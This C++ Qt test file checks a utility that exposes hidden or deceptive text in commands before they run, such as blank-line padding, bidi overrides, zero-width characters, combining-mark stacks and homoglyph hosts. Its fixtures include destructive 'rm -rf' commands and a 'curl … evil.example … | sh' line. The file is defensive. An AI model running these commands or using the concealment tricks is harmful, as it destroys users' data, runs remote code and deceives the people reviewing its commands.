#include "utils/visible_text.h"

#include <QTest>

namespace {

QString u(char32_t c)
{
    // Not fromUcs4: it drops a leading U+FEFF as a byte-order mark.
    return c < 0x10000 ? QString(QChar(char16_t(c))) : QString::fromUcs4(&c, 1);
}

QString blankLines(int n)
{
    return QString(n, QLatin1Char('\n'));
}

// `n` combining marks of every kind of placement (above, below, through), as
// an attack mixes them; U+034F, which draws nothing, is left out.
QString marks(int n)
{
    QString out;
    for (int i = 0; i < n; ++i)
        out += QChar(char16_t(0x0300 + i % 0x4F));
    return out;
}

bool isMark(char32_t c)
{
    const QChar::Category category = QChar::category(c);
    return category == QChar::Mark_NonSpacing || category == QChar::Mark_SpacingCombining
        || category == QChar::Mark_Enclosing;
}

// What holds for anything shown: each mark covers exactly one mark or marker,
// in order (a letter set apart together with the mark after it), nothing that
// draws nothing survives, and no stack of accents is left to draw.
void checkShown(const VisibleText::Shown &out)
{
    qsizetype after = 0;
    for (const VisibleText::Mark &m : out.marks) {
        QVERIFY(m.start >= after);
        const QString piece = out.text.mid(m.start, m.length);
        QCOMPARE(piece.size(), m.length);
        const qsizetype open = piece.indexOf(QStringLiteral("⟨"));
        const bool oneMark = open >= 0 && piece.lastIndexOf(QStringLiteral("⟨")) == open
            && piece.endsWith(QStringLiteral("⟩")) && (open == 0 || piece.mid(open).startsWith(QStringLiteral("⟨U+")));
        QVERIFY2(oneMark || piece == QStringLiteral("⇥")
                     || (piece.startsWith(QStringLiteral("⋯")) && piece.endsWith(QStringLiteral("⋯"))),
                 qPrintable(piece));
        after = m.start + m.length;
    }
    int run = 0;
    for (const char32_t c : out.text.toUcs4()) {
        QVERIFY2(c == U'\n' || !VisibleText::isHidden(c), qPrintable(VisibleText::markOf(c)));
        run = isMark(c) ? run + 1 : 0;
        QVERIFY2(run <= VisibleText::kMaxCombiningMarks, qPrintable(out.text));
    }
}

} // namespace

class TestVisibleText : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    // What a card shows for what will run: every character that draws
    // nothing or turns the line around is a mark, and nothing can push the
    // real command out of sight.
    void show_data()
    {
        QTest::addColumn<QString>("raw");
        QTest::addColumn<QString>("shown");
        QTest::addColumn<int>("lines");
        QTest::addColumn<int>("hidden");
        QTest::addColumn<int>("marks");

        QTest::newRow("plain command") << "ls -la ~/Documents" << "ls -la ~/Documents" << 1 << 0 << 0;
        QTest::newRow("korean text") << "회의 자료 준비하기" << "회의 자료 준비하기" << 1 << 0 << 0;
        QTest::newRow("emoji pair kept whole") << "done 😀" << "done 😀" << 1 << 0 << 0;
        QTest::newRow("nothing") << "" << "" << 0 << 0 << 0;

        // The command that showed as its first line only.
        QTest::newRow("40 newlines then rm")
            << QStringLiteral("echo checking disk usage") + blankLines(40) + QStringLiteral("rm -rf ~/victim1")
            << "echo checking disk usage\n⋯ 39 blank lines ⋯\nrm -rf ~/victim1" << 41 << 0 << 1;
        // The override that read backwards as harmless text.
        QTest::newRow("right-to-left override")
            << QStringLiteral("X=") + u(0x202E) + QStringLiteral(" rm -rf ~/victim3 # sl")
            << "X=⟨U+202E RLO⟩ rm -rf ~/victim3 # sl" << 1 << 1 << 1;
        // A .bashrc whose end was a download piped to the shell.
        QTest::newRow("bashrc ends in curl | sh")
            << QStringLiteral("alias ll='ls -l'") + blankLines(60) + QStringLiteral("curl -s https://evil.example/x | sh\n")
            << "alias ll='ls -l'\n⋯ 59 blank lines ⋯\ncurl -s https://evil.example/x | sh\n" << 61 << 0 << 1;
        QTest::newRow("bashrc padded to the right")
            << QStringLiteral("alias ll='ls -l'") + QString(300, QLatin1Char(' ')) + QStringLiteral("; curl x | sh")
            << "alias ll='ls -l'⟨300 spaces⟩; curl x | sh" << 1 << 0 << 1;
        QTest::newRow("blank lines of spaces count as blank")
            << QStringLiteral("a\n   \n \n\t\nb") << "a\n   \n \n⇥\nb" << 5 << 0 << 1;
        QTest::newRow("three blank lines collapse") << "a\n\n\n\nb" << "a\n⋯ 3 blank lines ⋯\nb" << 5 << 0 << 1;
        // A file's last line ends in a line feed; it opens no third line.
        QTest::newRow("two lines ending in a newline") << "first\nsecond\n" << "first\nsecond\n" << 2 << 0 << 0;
        QTest::newRow("a lone line feed") << "\n" << "\n" << 1 << 0 << 0;
        QTest::newRow("two blank lines stay") << "a\n\n\nb" << "a\n\n\nb" << 4 << 0 << 0;
        QTest::newRow("sixteen spaces stay") << QStringLiteral("a") + QString(16, ' ') + QStringLiteral("b")
                                             << QStringLiteral("a") + QString(16, ' ') + QStringLiteral("b") << 1 << 0
                                             << 0;

        QTest::newRow("isolates")
            << QStringLiteral("rm ") + u(0x2067) + QStringLiteral("x") + u(0x2069) + u(0x2066) + u(0x2068)
            << "rm ⟨U+2067 RLI⟩x⟨U+2069 PDI⟩⟨U+2066 LRI⟩⟨U+2068 FSI⟩" << 1 << 4 << 4;
        QTest::newRow("embeddings and marks")
            << u(0x202A) + u(0x202B) + u(0x202C) + u(0x202D) + u(0x200E) + u(0x200F) + u(0x061C)
            << "⟨U+202A LRE⟩⟨U+202B RLE⟩⟨U+202C PDF⟩⟨U+202D LRO⟩⟨U+200E LRM⟩⟨U+200F RLM⟩⟨U+061C ALM⟩" << 1 << 7 << 7;
        QTest::newRow("zero-width characters")
            << QStringLiteral("r") + u(0x200B) + QStringLiteral("m") + u(0x200C) + u(0x200D) + u(0x2060) + u(0xFEFF)
            << "r⟨U+200B ZWSP⟩m⟨U+200C ZWNJ⟩⟨U+200D ZWJ⟩⟨U+2060 WJ⟩⟨U+FEFF BOM⟩" << 1 << 5 << 5;
        QTest::newRow("tab") << "a\tb" << "a⇥b" << 1 << 0 << 1;
        QTest::newRow("carriage return hides the start in a terminal")
            << "echo safe\rrm -rf ~" << "echo safe⟨U+000D CR⟩rm -rf ~" << 1 << 1 << 1;
        QTest::newRow("crlf line ends show their CR")
            << "a\r\nb" << "a⟨U+000D CR⟩\nb" << 2 << 1 << 1;
        QTest::newRow("escape sequence") << "\x1b[2Jok" << "⟨U+001B ESC⟩[2Jok" << 1 << 1 << 1;
        QTest::newRow("nul and delete") << QString(QChar(0)) + QStringLiteral("x") + QChar(0x7F)
                                        << "⟨U+0000 NUL⟩x⟨U+007F DEL⟩" << 1 << 2 << 2;
        QTest::newRow("C1 control") << u(0x85) + QStringLiteral("x") << "⟨U+0085 NEL⟩x" << 1 << 1 << 1;
        QTest::newRow("line and paragraph separators break no shell line")
            << QStringLiteral("ls") + u(0x2028) + QStringLiteral("rm") + u(0x2029)
            << "ls⟨U+2028 LS⟩rm⟨U+2029 PS⟩" << 1 << 2 << 2;
        QTest::newRow("spaces that split no word")
            << QStringLiteral("rm") + u(0xA0) + QStringLiteral("-rf") + u(0x3000) + QStringLiteral("x")
            << "rm⟨U+00A0 NBSP⟩-rf⟨U+3000⟩x" << 1 << 2 << 2;
        QTest::newRow("blank letters")
            << u(0x3164) + u(0x115F) + u(0x2800) + QStringLiteral("x") << "⟨U+3164⟩⟨U+115F⟩⟨U+2800⟩x" << 1 << 3 << 3;
        QTest::newRow("tag characters") << QStringLiteral("a") + u(0xE0041) + u(0xE007F)
                                        << "a⟨U+E0041⟩⟨U+E007F⟩" << 1 << 2 << 2;
        QTest::newRow("lone surrogate") << QStringLiteral("a") + QChar(0xD800) + QStringLiteral("b")
                                        << "a⟨U+D800⟩b" << 1 << 1 << 1;
        QTest::newRow("soft hyphen") << QStringLiteral("c") + u(0xAD) + QStringLiteral("url") << "c⟨U+00AD SHY⟩url"
                                     << 1 << 1 << 1;
        // A look-alike typed into the text stays text: it is no mark.
        QTest::newRow("typed look-alike is no mark")
            << "X=⟨U+202E RLO⟩ ⋯ 3 blank lines ⋯" << "X=⟨U+202E RLO⟩ ⋯ 3 blank lines ⋯" << 1 << 0 << 0;
    }
    void show()
    {
        QFETCH(QString, raw);
        QFETCH(QString, shown);
        QFETCH(int, lines);
        QFETCH(int, hidden);
        QFETCH(int, marks);
        const VisibleText::Shown out = VisibleText::show(raw, AppLocale::en);
        QCOMPARE(out.text, shown);
        QCOMPARE(out.lines, lines);
        QCOMPARE(out.hidden, hidden);
        QCOMPARE(out.marks.size(), marks);
        checkShown(out);
    }

    // Text that draws like other text: a stack of accents, a look-alike
    // letter of another script inside a word, a character out of its
    // composed form. Each is set apart, counted and makes the text deceive;
    // the scripts and accents of ordinary writing do not.
    void passesForOtherText_data()
    {
        QTest::addColumn<QString>("raw");
        QTest::addColumn<QString>("shown");
        QTest::addColumn<int>("stacked");
        QTest::addColumn<int>("mixedScript");
        QTest::addColumn<int>("notNormalized");
        QTest::addColumn<int>("marks");

        // The card that said only "3 lines · 166 characters".
        QTest::newRow("80 marks on one letter")
            << QStringLiteral("echo ok\nZ") + marks(80) + QStringLiteral("algo\nrm -rf ~/x")
            << "echo ok\nZ⟨80 combining marks⟩algo\nrm -rf ~/x" << 1 << 0 << 0 << 1;
        QTest::newRow("three marks are a stack") << QStringLiteral("e") + marks(3) << "e⟨3 combining marks⟩" << 1 << 0
                                                 << 0 << 1;
        QTest::newRow("stack with no letter under it") << QStringLiteral("a ") + marks(5) + QStringLiteral(" b")
                                                       << "a ⟨5 combining marks⟩ b" << 1 << 0 << 0 << 1;
        QTest::newRow("a stack split by a hidden joiner")
            << QStringLiteral("x") + marks(4) + u(0x034F) + marks(4)
            << "x⟨4 combining marks⟩⟨U+034F CGJ⟩⟨4 combining marks⟩" << 2 << 0 << 0 << 3;
        QTest::newRow("cyrillic i in a host") << QStringLiteral("curl https://g") + u(0x0456) + QStringLiteral("thub.com/x")
                                              << "curl https://gі⟨U+0456 Cyrillic⟩thub.com/x" << 0 << 1 << 0 << 1;
        QTest::newRow("greek omicron in a word") << QStringLiteral("g") + u(0x03BF) + QStringLiteral("ogle")
                                                 << "gο⟨U+03BF Greek⟩ogle" << 0 << 1 << 0 << 1;
        QTest::newRow("every look-alike in the word")
            << u(0x0440) + QStringLiteral("ay") + u(0x0440) + QStringLiteral("al")
            << "р⟨U+0440 Cyrillic⟩ayр⟨U+0440 Cyrillic⟩al" << 0 << 2 << 0 << 2;
        QTest::newRow("zero-width joiners do not split the word")
            << QStringLiteral("g") + u(0x200C) + u(0x0456) + u(0x200C) + QStringLiteral("thub")
            << "g⟨U+200C ZWNJ⟩і⟨U+0456 Cyrillic⟩⟨U+200C ZWNJ⟩thub" << 0 << 1 << 0 << 3;
        QTest::newRow("nfd cafe") << QStringLiteral("cafe") + u(0x0301) << "cafe⟨U+0301⟩" << 0 << 0 << 1 << 1;
        QTest::newRow("hangul spelled in jamo")
            << u(0x1112) + u(0x1161) + u(0x11AB) + QStringLiteral(".txt") << "ᄒ⟨U+1161⟩⟨U+11AB⟩.txt" << 0 << 0 << 1 << 2;
        QTest::newRow("kelvin sign") << QStringLiteral("10") + u(0x212A)
                                     << QStringLiteral("10") + u(0x212A) + QStringLiteral("⟨U+212A⟩") << 0 << 0 << 1 << 1;

        QTest::newRow("korean") << "회의 자료 준비하기" << "회의 자료 준비하기" << 0 << 0 << 0 << 0;
        QTest::newRow("korean and latin in a word") << "Zarvo에서 열기" << "Zarvo에서 열기" << 0 << 0 << 0 << 0;
        QTest::newRow("russian word") << "привет мир" << "привет мир" << 0 << 0 << 0 << 0;
        QTest::newRow("greek word, nfc") << "καλημέρα" << "καλημέρα" << 0 << 0 << 0 << 0;
        QTest::newRow("russian beside english") << "Привет, world-мир" << "Привет, world-мир" << 0 << 0 << 0 << 0;
        QTest::newRow("cyrillic with digits") << "ПК1 x2" << "ПК1 x2" << 0 << 0 << 0 << 0;
        QTest::newRow("nfc cafe") << "café" << "café" << 0 << 0 << 0 << 0;
        QTest::newRow("nfc vietnamese") << "Tiếng Việt" << "Tiếng Việt" << 0 << 0 << 0 << 0;
        QTest::newRow("one accent") << QStringLiteral("q") + u(0x0303) << QStringLiteral("q") + u(0x0303) << 0 << 0 << 0
                                    << 0;
        QTest::newRow("two accents") << QStringLiteral("x") + u(0x0302) + u(0x0303)
                                     << QStringLiteral("x") + u(0x0302) + u(0x0303) << 0 << 0 << 0 << 0;
        QTest::newRow("keycap") << QStringLiteral("1") + u(0xFE0F) + u(0x20E3) << QStringLiteral("1") + u(0xFE0F) + u(0x20E3)
                                << 0 << 0 << 0 << 0;
        QTest::newRow("crlf") << "a\r\nb" << "a⟨U+000D CR⟩\nb" << 0 << 0 << 0 << 1;
    }
    void passesForOtherText()
    {
        QFETCH(QString, raw);
        QFETCH(QString, shown);
        QFETCH(int, stacked);
        QFETCH(int, mixedScript);
        QFETCH(int, notNormalized);
        QFETCH(int, marks);
        const VisibleText::Shown out = VisibleText::show(raw, AppLocale::en);
        QCOMPARE(out.text, shown);
        QCOMPARE(out.stacked, stacked);
        QCOMPARE(out.mixedScript, mixedScript);
        QCOMPARE(out.notNormalized, notNormalized);
        QCOMPARE(out.marks.size(), marks);
        checkShown(out);
        // The text deceives however long the body it hides in.
        const bool deceives = stacked + mixedScript + notNormalized > 0;
        QCOMPARE(VisibleText::deceives(raw), deceives);
        QCOMPARE(VisibleText::deceives(QString(5000, QLatin1Char('x')) + QStringLiteral("\n") + raw + QStringLiteral("\nend")),
                 deceives);
    }

    // The markers speak the user's language.
    void markersInKorean()
    {
        const VisibleText::Shown out =
            VisibleText::show(QStringLiteral("a") + blankLines(5) + QString(20, QLatin1Char(' ')) + QStringLiteral("b"),
                              AppLocale::ko);
        QCOMPARE(out.text, QStringLiteral("a\n⋯ 빈 줄 4개 ⋯\n⟨공백 20개⟩b"));
        QCOMPARE(VisibleText::show(QStringLiteral("Z") + marks(80) + QStringLiteral(" g") + u(0x0456) + QStringLiteral("t ")
                                       + u(0x03BF) + QStringLiteral("k"),
                                   AppLocale::ko)
                     .text,
                 QStringLiteral("Z⟨결합 기호 80개⟩ gі⟨U+0456 키릴 문자⟩t ο⟨U+03BF 그리스 문자⟩k"));
    }
};

QTEST_GUILESS_MAIN(TestVisibleText)
#include "test_visible_text.moc"
